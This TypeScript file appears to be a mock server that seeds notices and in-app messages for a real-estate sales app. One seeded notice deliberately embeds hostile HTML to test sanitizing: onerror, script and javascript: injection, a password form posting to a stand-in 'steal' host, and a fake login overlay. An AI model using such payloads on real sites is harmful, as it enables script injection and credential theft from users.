// Notices of each project (rich text from the back office) and the in-app messages of each user.
import type { Message } from '@/api/message'
import type { Notice } from '@/api/notice'
import type { Db } from '../db'
import { controller } from '../router'
import { page } from '../params'
import { fail, ok } from '../reply'

/**
 * A notice as stored. publicNotice takes proj_code off before it is sent.
 */
export interface NoticeRecord {
  Id: string
  proj_code: string
  Title: string
  Content: string
  CreationTime: string
}

/**
 * A message as stored, with emplid as its owner. MsgState '1' means read; MsgCount takes any other
 * value as unread.
 */
export interface MessageRecord {
  emplid: string
  MsgID: string
  MsgContent: string
  MsgDate: string
  MsgState: string
}

const topics: [string, string][] = [
  ['开盘活动安排', '<p>本周六上午<b>9:30</b>开盘，请各位置业顾问<span style="color:#fd5c4c">8:30</span>前到岗。</p>'],
  ['价格调整通知', '<p>即日起部分房源价格调整，详见<a href="https://example.com/price">价目表</a>。</p>'],
  ['案场值班表', '<p>下周值班安排如下：</p><ul><li>周一：销售一部</li><li>周二：销售二部</li></ul>'],
  ['客户回访要求', '<p style="text-align:center">请于本月底前完成<strong>全部意向客户</strong>的回访登记。</p>'],
  ['样板间开放', '<p>三期样板间已开放参观。</p><p><img src="/static/ZW.png" alt="样板间" width="200"></p>'],
  ['贷款政策更新', '<p>公积金贷款额度上调，<em>首套</em>最高可贷80万元。</p>'],
  ['培训通知', '<p>周三下午两点在二楼会议室进行产品培训。</p>'],
  ['安全检查', '<p>请注意案场消防通道畅通。</p>'],
  ['月度销售总结', '<p>本月认购<b>56</b>套，签约<b>41</b>套。</p><table><tr><td>一部</td><td>30</td></tr><tr><td>二部</td><td>26</td></tr></table>'],
  ['停车场改造', '<p>地下停车场施工期间请引导客户地面停车。</p>'],
  ['物业交付预告', '<p>二期预计年底交付，请提醒客户关注短信通知。</p>'],
  ['端午节放假', '<p>端午节期间案场正常营业，请合理安排调休。</p>'],
]

// A notice pasted from an outside page: its scripts, handlers, form and overlay must never
// reach the screen.
const hostile =
  '<p>请查看附件中的新版认购须知。</p>' +
  '<img src="x" onerror="window.__quarvelHacked=1">' +
  '<script>window.__quarvelHacked=2<' + '/script>' +
  '<a href="javascript:window.__quarvelHacked=3">打开附件</a>' +
  '<form action="https://example.com/steal"><input name="pwd" value=""></form>' +
  '<div style="position:fixed;top:0;left:0;width:100%;height:100%;background:#fff">请重新登录</div>'

/** Notices per project; P003 has exactly one full page, P002 a second page of three. */
const counts: Record<string, number> = { P001: 6, P002: 13, P003: 10 }

/**
 * Builds the notices project by project, in the order of `counts`, then sorts them all together by
 * time.
 */
function seedNotices(db: Db): NoticeRecord[] {
  const out: NoticeRecord[] = []
  let minutes = 0
  for (const [code, count] of Object.entries(counts)) {
    for (let i = 0; i < count; i++) {
      // There are twelve topics, so they start over when a project has more: the thirteenth notice
      // of P002 has i = 12, and 12 % 12 gives the first topic again.
      const [title, content] = topics[i % topics.length]!
      // The counter isn't reset between projects, so no two notices share a time. P001 takes 37 to
      // 222 minutes ago, and P002 begins at 259.
      minutes += 37
      out.push({
        Id: `N${code.slice(1)}${String(i + 1).padStart(2, '0')}`,
        proj_code: code,
        Title: title,
        Content: content,
        CreationTime: stamp(db, minutes),
      })
    }
  }
  // This runs before the sort, so find returns the first P001 notice pushed, N00101. It is also
  // the newest, and stays on top of the list.
  const p1 = out.find((n) => n.proj_code === 'P001')
  if (p1) {
    p1.Title = '认购须知更新'
    p1.Content = hostile
  }
  // The stamps have a fixed width with the largest unit first, so comparing them as text orders
  // them by time, newest first.
  return out.sort((a, b) => b.CreationTime.localeCompare(a.CreationTime))
}

/**
 * Formats local time. Months count from zero, hence the + 1, and the padding keeps the width
 * fixed, which the sort in seedNotices depends on.
 */
function stamp(db: Db, minutesAgo: number): string {
  const d = new Date(db.now().getTime() - minutesAgo * 60000)
  const p = (n: number) => String(n).padStart(2, '0')
  return `${d.getFullYear()}-${p(d.getMonth() + 1)}-${p(d.getDate())} ${p(d.getHours())}:${p(d.getMinutes())}:${p(d.getSeconds())}`
}

const MESSAGES_PER_USER = 23
/** How many of each user's messages are still unread. */
const unread: Record<string, number> = { E1001: 5, E1002: 2, E1003: 0 }

/**
 * Gives each employee one message per day, going back from today. Index 0 is the newest, so the
 * array is already newest first for each user and needs no sort.
 */
function seedMessages(db: Db): MessageRecord[] {
  const texts = [
    '您有一条<b>认购审批</b>待处理。',
    '客户<span style="color:#fd5c4c">张先生</span>的跟进提醒已到期。',
    '您提交的房间预留申请已通过。',
    '系统将于今晚22:00进行维护。',
  ]
  const out: MessageRecord[] = []
  for (const e of db.employees) {
    // The first messages are the unread ones: for E1001 the indexes 0 to 4 get '0' and the other
    // eighteen '1'. An employee missing from `unread` has none.
    for (let i = 0; i < MESSAGES_PER_USER; i++) {
      out.push({
        emplid: e.emplid,
        MsgID: `M${e.emplid.slice(1)}${String(i + 1).padStart(2, '0')}`,
        MsgContent: `<p>${texts[i % texts.length]!}</p>`,
        MsgDate: db.day(-i),
        MsgState: i < (unread[e.emplid] ?? 0) ? '0' : '1',
      })
    }
  }
  return out
}

const notices = (db: Db) => db.table('notices', seedNotices)
/**
 * sendMessage and ZNXMsgDetail change this array and its records in place, so each call has to
 * return the same stored table and not a new seed.
 */
const messages = (db: Db) => db.table('messages', seedMessages)

const publicNotice = ({ proj_code: _p, ...n }: NoticeRecord) => n

controller('Notice', {
  GetList: (ctx) => {
    const code = ctx.query.proj_code ?? ''
    // An empty or absent project code filters nothing and lists the notices of all projects.
    const rows = notices(ctx.db).filter((n) => !code || n.proj_code === code)
    return ok<Notice[]>(page(ctx, rows).map(publicNotice))
  },
  GetDetail: ({ db, query }) => {
    const n = notices(db).find((x) => x.Id === query.Id)
    return n ? ok<Notice>(publicNotice(n)) : fail('公告不存在')
  },
})

/** A new unread message for an employee, newest first; `html` is the message as the back office words it. */
export function sendMessage(db: Db, emplid: string, html: string): void {
  // The list is never sorted on reading, so the new message must go to the front to appear first.
  // The html is stored as given; a caller that puts user input into it has to escape that input
  // first.
  messages(db).unshift({ emplid, MsgID: db.nextId('M'), MsgContent: html, MsgDate: db.day(0), MsgState: '0' })
}

const publicMessage = ({ emplid: _e, ...m }: MessageRecord) => m

controller('ZhanNeiXin', {
  MsgCount: ({ db, user }) => ok<number>(messages(db).filter((m) => m.emplid === user.emplid && m.MsgState !== '1').length),
  // These pages are named PageNum and PageCount in the request, unlike the defaults the notice
  // list uses.
  ZNXMsgList: (ctx) => {
    const own = messages(ctx.db).filter((m) => m.emplid === ctx.user.emplid)
    return ok<Message[]>(page(ctx, own, { num: 'PageNum', count: 'PageCount' }).map(publicMessage))
  },
  // Opening a message marks it read, as the server does.
  ZNXMsgDetail: ({ db, user, query }) => {
    // Matching the owner as well as the id keeps a user from opening, and so marking as read, a
    // message of someone else.
    const m = messages(db).find((x) => x.emplid === user.emplid && x.MsgID === query.msgid)
    // An unknown message is answered with an empty list and success, where an unknown notice is a
    // failure.
    if (!m) return ok<Message[]>([])
    // The stored record is changed before it is copied for the reply, so the reply already says
    // read and the next MsgCount is one lower if it was unread.
    m.MsgState = '1'
    return ok<Message[]>([publicMessage(m)])
  },
})
